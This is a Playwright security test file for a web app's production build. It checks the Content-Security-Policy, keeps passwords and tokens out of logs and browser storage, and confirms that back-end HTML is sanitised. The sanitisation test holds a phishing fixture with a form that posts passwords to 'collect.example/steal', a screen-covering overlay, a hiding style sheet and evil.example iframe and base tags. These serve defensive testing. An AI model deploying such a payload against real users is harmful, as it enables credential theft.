import { test, expect, type Page } from "@playwright/test";
import { existsSync, readdirSync, readFileSync, statSync } from "node:fs";
import { extname, join, relative } from "node:path";
import { createHash } from "node:crypto";
import { serveEnv, storeDemoSession } from "./support";
import type { TestProbe } from "../src/test-probe";

// The production build that `npm test` makes before the browser tests.
const DIST = process.env.E2E_DIST ?? join(import.meta.dirname, "..", "dist");
const TEXT_FILES = new Set([".js", ".css", ".html", ".json", ".env", ".txt", ".svg", ".webmanifest"]);

function files(dir: string): string[] {
  return readdirSync(dir).flatMap((name) => {
    const path = join(dir, name);
    return statSync(path).isDirectory() ? files(path) : [path];
  });
}

function distFiles(): string[] {
  expect(existsSync(join(DIST, "index.html")), "dist/ holds no production build: run `vite build` first").toBe(true);
  return files(DIST).filter((f) => TEXT_FILES.has(extname(f)) || f.endsWith(".env"));
}

/** The policy's directives by name, from the meta tag of an HTML text. */
function cspOf(html: string): Map<string, string[]> | null {
  const meta = /<meta\s+http-equiv="Content-Security-Policy"\s+content="([^"]*)"/i.exec(html);
  if (!meta) return null;
  const policy = new Map<string, string[]>();
  for (const part of (meta[1] as string).split(";")) {
    const [name, ...sources] = part.trim().split(/\s+/);
    if (name) policy.set(name.toLowerCase(), sources);
  }
  return policy;
}

const LOOPBACK = /^http:\/\/(127\.0\.0\.1|localhost|\[::1\])(:(\d+|\*))?(\/|$)/;
// Namespace names of SVG, MathML and XML that the DOM libraries compare with; never fetched.
const XML_NAMESPACE = /^http:\/\/www\.w3\.org\/(2000\/svg|1999\/xlink|1999\/xhtml|1998\/Math\/MathML|XML\/1998\/namespace|2000\/xmlns\/?)$/;

test.describe("the production bundle", () => {
  test("holds no plain-http address except loopback ones of the demo configuration", () => {
    const found: string[] = [];
    for (const file of distFiles()) {
      for (const [address] of readFileSync(file, "utf8").matchAll(/http:\/\/[^\s"'`<>()\\,;]*/g)) {
        if (!LOOPBACK.test(address) && !XML_NAMESPACE.test(address)) found.push(`${relative(DIST, file)}: ${address}`);
      }
    }
    expect(found).toEqual([]);
  });

  test("sets a Content-Security-Policy that allows scripts from the app's own origin only", () => {
    const html = readFileSync(join(DIST, "index.html"), "utf8");
    const csp = cspOf(html);
    expect(csp, "index.html has no Content-Security-Policy meta tag").not.toBeNull();
    const all = [...(csp as Map<string, string[]>).values()].flat();
    expect(all).not.toContain("'unsafe-eval'");
    // The page's own inline script (it picks the splash still) is allowed by its hash, and no other.
    const inline = [...html.matchAll(/<script>([\s\S]*?)<\/script>/g)].map(
      (m) =>
        `'sha256-${createHash("sha256")
          .update(m[1] ?? "")
          .digest("base64")}'`,
    );
    expect(inline).toHaveLength(1);
    expect(csp?.get("script-src")).toEqual(["'self'", ...inline]);
    expect(csp?.get("default-src")).toEqual(["'self'"]);
    expect(csp?.get("object-src")).toEqual(["'none'"]);
    // Back-end HTML may neither move the page's base nor post a form anywhere.
    expect(csp?.get("base-uri")).toEqual(["'none'"]);
    expect(csp?.get("form-action")).toEqual(["'none'"]);
    // Plain http only to loopback, for the demo back end.
    for (const source of all.filter((s) => s.startsWith("http:"))) expect(source).toMatch(/^http:\/\/(127\.0\.0\.1|localhost):\*$/);
    // Every other script of the page comes from a file.
    expect(html.replace(/<script>[\s\S]*?<\/script>/g, "")).not.toMatch(/<script(?![^>]*\bsrc=)[^>]*>/);
  });
});

test("the page starts under its Content-Security-Policy without a violation", async ({ page }) => {
  test.skip(process.env.E2E_SERVER_MODE === "dev", "the dev server serves the page without its policy");
  await page.addInitScript(() => {
    const seen: string[] = [];
    (globalThis as unknown as { __cspViolations: string[] }).__cspViolations = seen;
    document.addEventListener("securitypolicyviolation", (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
  await serveEnv(page);
  await page.goto("/");
  expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').count()).toBe(1);
  await expect(page.locator('[data-route="/splash-screen"]')).toBeVisible();
  // Let start-up fetch its assets and call the back end.
  await page.waitForLoadState("networkidle");
  const violations = await page.evaluate(() => (globalThis as unknown as { __cspViolations: string[] }).__cspViolations);
  expect(violations).toEqual([]);
});

// The demo player's password and the token the demo back end gives it, and the build's secrets.
const SECRETS = ["demo1234", "demo-player-token", "demo-secret-key", "demo-salt", "wrong-pass-9731"];

test.describe("secrets in the browser", () => {
  test.beforeEach(async ({ page }) => {
    await serveEnv(page);
  });

  /** Runs one of the probe's sign-ins in the page, once the probe is there. */
  const viaProbe = (page: Page, method: "signIn" | "sendLoginCode", username: string, secret: string) =>
    page.evaluate(
      async ([m, u, s]) => {
        const g = globalThis as unknown as { __testProbe?: TestProbe };
        while (!g.__testProbe) await new Promise((r) => setTimeout(r, 20));
        return g.__testProbe[m as "signIn" | "sendLoginCode"](u as string, s as string);
      },
      [method, username, secret],
    );
  const signIn = (page: Page, username: string, password: string) => viaProbe(page, "signIn", username, password);
  const sendLoginCode = (page: Page, username: string, code: string) => viaProbe(page, "sendLoginCode", username, code);

  test("the console of a start and of signed sign-ins shows no password, token, secret or one-time code", async ({ page }) => {
    const lines: string[] = [];
    page.on("console", (m) => lines.push(m.text()));
    await page.goto("/");
    await expect(page.locator('[data-route="/"]')).toBeVisible({ timeout: 20_000 });
    expect(await signIn(page, "demoplayer", "wrong-pass-9731")).toBe(false);
    expect(await signIn(page, "demoplayer", "demo1234")).toBe(true);
    // A refused and an accepted one-time code, typed as the Telegram code dialog sends them.
    expect(await sendLoginCode(page, "demoplayer", "135790")).toBe(false);
    expect(await sendLoginCode(page, "demoplayer", "246810")).toBe(true);
    // The sign-ins were logged, masked.
    expect(lines.some((l) => l.includes("Account/Login"))).toBe(true);
    expect(lines.some((l) => l.includes("Account/LoginWithOtp"))).toBe(true);
    for (const secret of [...SECRETS, "135790", "246810"])
      expect(
        lines.filter((l) => l.includes(secret)),
        secret,
      ).toEqual([]);
  });

  test("localStorage, IndexedDB and cookies hold no password or token in the clear after sign-in", async ({ page, context }) => {
    await page.goto("/");
    await expect(page.locator('[data-route="/"]')).toBeVisible({ timeout: 20_000 });
    expect(await signIn(page, "demoplayer", "demo1234")).toBe(true);
    // The session is stored (and readable by the app itself) …
    expect(
      await page.evaluate(() => (globalThis as unknown as { __testProbe: TestProbe }).__testProbe.readSecure("loginSession")),
    ).toContain("demo-player-token");

    // … but what the browser keeps shows it nowhere.
    const dump = await page.evaluate(async () => {
      const out: string[] = [];
      const text = (v: unknown): string => {
        if (v instanceof ArrayBuffer || ArrayBuffer.isView(v)) {
          const bytes = v instanceof ArrayBuffer ? new Uint8Array(v) : new Uint8Array(v.buffer, v.byteOffset, v.byteLength);
          return new TextDecoder("utf-8", { fatal: false }).decode(bytes) + String.fromCharCode(...bytes);
        }
        if (typeof CryptoKey !== "undefined" && v instanceof CryptoKey) return `CryptoKey(${v.extractable})`;
        if (v && typeof v === "object")
          return Object.entries(v)
            .map(([k, x]) => `${k}=${text(x)}`)
            .join(";");
        return String(v);
      };
      for (let i = 0; i < localStorage.length; i += 1) {
        const key = localStorage.key(i) as string;
        out.push(`localStorage ${key}=${localStorage.getItem(key)}`);
      }
      out.push(`cookie ${document.cookie}`);
      for (const { name } of await indexedDB.databases()) {
        if (!name) continue;
        const db = await new Promise<IDBDatabase>((resolve, reject) => {
          const open = indexedDB.open(name);
          open.onsuccess = () => resolve(open.result);
          open.onerror = () => reject(open.error);
        });
        for (const store of Array.from(db.objectStoreNames)) {
          const rows = await new Promise<unknown[]>((resolve, reject) => {
            const req = db.transaction(store).objectStore(store).getAll();
            req.onsuccess = () => resolve(req.result);
            req.onerror = () => reject(req.error);
          });
          out.push(...rows.map((r) => `indexedDB ${name}/${store} ${text(r)}`));
        }
        db.close();
      }
      return out;
    });
    const cookies = (await context.cookies()).map((c) => `${c.name}=${c.value}`);
    const all = [...dump, ...cookies];
    expect(all.some((l) => l.startsWith("indexedDB"))).toBe(true);
    for (const secret of ["demo1234", "demo-player-token"])
      expect(
        all.filter((l) => l.includes(secret)),
        secret,
      ).toEqual([]);
  });
});

test.describe("back-end HTML", () => {
  // A home popup of a hostile back end: no script, yet a form that posts the password away, a box
  // over the whole screen, a style sheet that restyles the app and a link that replaces its tab.
  const PHISHING = `<p id="cover" style="position:fixed;inset:0;z-index:9999;background-color:white">Sesi berakhir</p>
    <style>body { display: none !important }</style>
    <form action="https://collect.example/steal" method="post"><input name="u"><input type="password" name="p"><button>Masuk lagi</button></form>
    <iframe src="https://evil.example"></iframe><base href="https://evil.example/">
    <a id="away" href="https://site.example/promo" target="_self">promo</a>`;

  test("a phishing popup shows as plain text: no form, no cover, no style sheet, and its link leaves the app's tab alone", async ({
    page,
    context,
  }) => {
    await storeDemoSession(page);
    await page.route("**/api/Home/Info/**", async (route) => {
      const response = await route.fetch();
      const json = (await response.json()) as { data: { popups: { description: string }[] } };
      for (const popup of json.data.popups) popup.description = PHISHING;
      await route.fulfill({ response, json });
    });
    await serveEnv(page);
    await page.goto("/");
    const popup = page.getByRole("dialog");
    await expect(popup).toContainText("Sesi berakhir", { timeout: 20_000 });
    await expect(popup.locator("form, input, style, iframe, base")).toHaveCount(0);
    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe("none");
    // The text keeps no id of its own (nor would it an app's): found by its words.
    const cover = popup.locator("p", { hasText: "Sesi berakhir" });
    expect(await cover.evaluate((e) => [getComputedStyle(e).position, e.id])).toEqual(["static", ""]);
    await page.screenshot({ path: "test-results/security-phishing-popup.png" });

    const before = page.url();
    await context.route("https://site.example/**", (route) => route.fulfill({ status: 200, contentType: "text/html", body: "promo" }));
    const opened = context.waitForEvent("page");
    await popup.getByRole("link", { name: "promo" }).click();
    expect((await opened).url()).toContain("site.example/promo");
    expect(page.url()).toBe(before);
  });
});
